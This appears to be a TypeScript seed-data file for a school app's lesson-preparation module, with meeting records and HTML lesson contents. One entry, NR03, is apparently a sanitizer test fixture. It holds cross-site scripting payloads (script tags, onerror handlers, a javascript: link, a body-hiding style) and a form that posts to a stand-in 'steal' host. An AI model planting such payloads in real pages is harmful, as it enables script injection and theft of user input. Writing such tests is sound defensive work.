/**
 * Group lesson preparation: the meetings of the preparation groups (check groups of kind 4) and the
 * prepared lesson contents of the preview, seeded per server.
 */
import { unitRecordsOf } from './unit-records';
import { SEEDED_PICTURES } from '../routes/files';
import { userById } from './people';

export interface GroupPreparation {
  id: string;
  corpId: string;
  bkTime: string;
  bkdd: string;
  groupId: string;
  groupName: string;
  qxry: string[];
  cdry: string[];
  qjry: string[];
  bknr: string;
  js: string;
  createUserId: string;
  createUserName: string;
  createTime: string;
  fileNames: string[];
}

export interface PreparedContent {
  id: string;
  corpId: string;
  title: string;
  createTime: string;
  content: string;
}

// Headings, lists, a picture, the editor's font sizes, and a body that tries to run, restyle and post.
export const PREPARED_CONTENTS: readonly PreparedContent[] = [
  {
    id: 'NR01',
    corpId: '1001',
    title: '七年级语文第三单元备课',
    createTime: '2026-12-21 09:12:00',
    content:
      '<h2 style="font-size:28px">教学目标</h2><ol><li>理解课文结构</li><li>积累重点词语</li></ol>' +
      '<p style="font-family:SimSun;line-height:40px"><span style="font-size:22px">重点：</span>朗读与背诵</p>' +
      `<p><img src="/vantoroSchool/api/FileManager/downloadFile/${SEEDED_PICTURES[0]}" alt="板书设计"></p>`,
  },
  {
    id: 'NR02',
    corpId: '1001',
    title: '八年级数学一次函数',
    createTime: '2026-12-18 15:40:00',
    content:
      '<h3>课时安排</h3><ul><li>第一课时：概念</li><li>第二课时：图像</li></ul>' +
      '<p><font size="5">课后练习</font> 习题 4.2</p>',
  },
  {
    id: 'NR03',
    corpId: '1001',
    title: '<b>复习</b>课<img src=x onerror="window.__hacked=1">',
    createTime: '2026-12-15 10:00:00',
    content:
      '<p>期末复习安排<script>window.__hacked=1</script></p><img src="x" onerror="window.__hacked=1">' +
      '<style>body{display:none}</style><form action="https://example.org/steal"><input name="p"></form>' +
      '<a href="javascript:window.__hacked=1">查看</a>',
  },
];

const nameOf = (id: string) => userById(id)?.userName ?? '';

function seeded(): GroupPreparation[] {
  return [
    {
      id: 'JTBK0002',
      corpId: '1001',
      bkTime: '2026-12-22 14:00:00',
      bkdd: '教学楼三楼会议室',
      groupId: 'G401',
      groupName: '语文备课组',
      qxry: ['103'],
      cdry: ['101', '104'],
      qjry: [],
      bknr: '第四单元 古诗词',
      js: '确定了单元教学重点',
      createUserId: '102',
      createUserName: nameOf('102'),
      createTime: '2026-12-22 16:05:12',
      fileNames: [SEEDED_PICTURES[0], SEEDED_PICTURES[1]],
    },
    {
      id: 'JTBK0001',
      corpId: '1001',
      bkTime: '2026-12-15 15:30:00',
      bkdd: '数学组办公室',
      groupId: 'G402',
      groupName: '数学备课组',
      qxry: [],
      cdry: [],
      qjry: ['101'],
      bknr: '一次函数复习',
      js: '统一了练习题',
      createUserId: '102',
      createUserName: nameOf('102'),
      createTime: '2026-12-15 17:00:00',
      fileNames: [],
    },
  ];
}

export const preparationsOf = unitRecordsOf<GroupPreparation>('JTBK', seeded, 3);
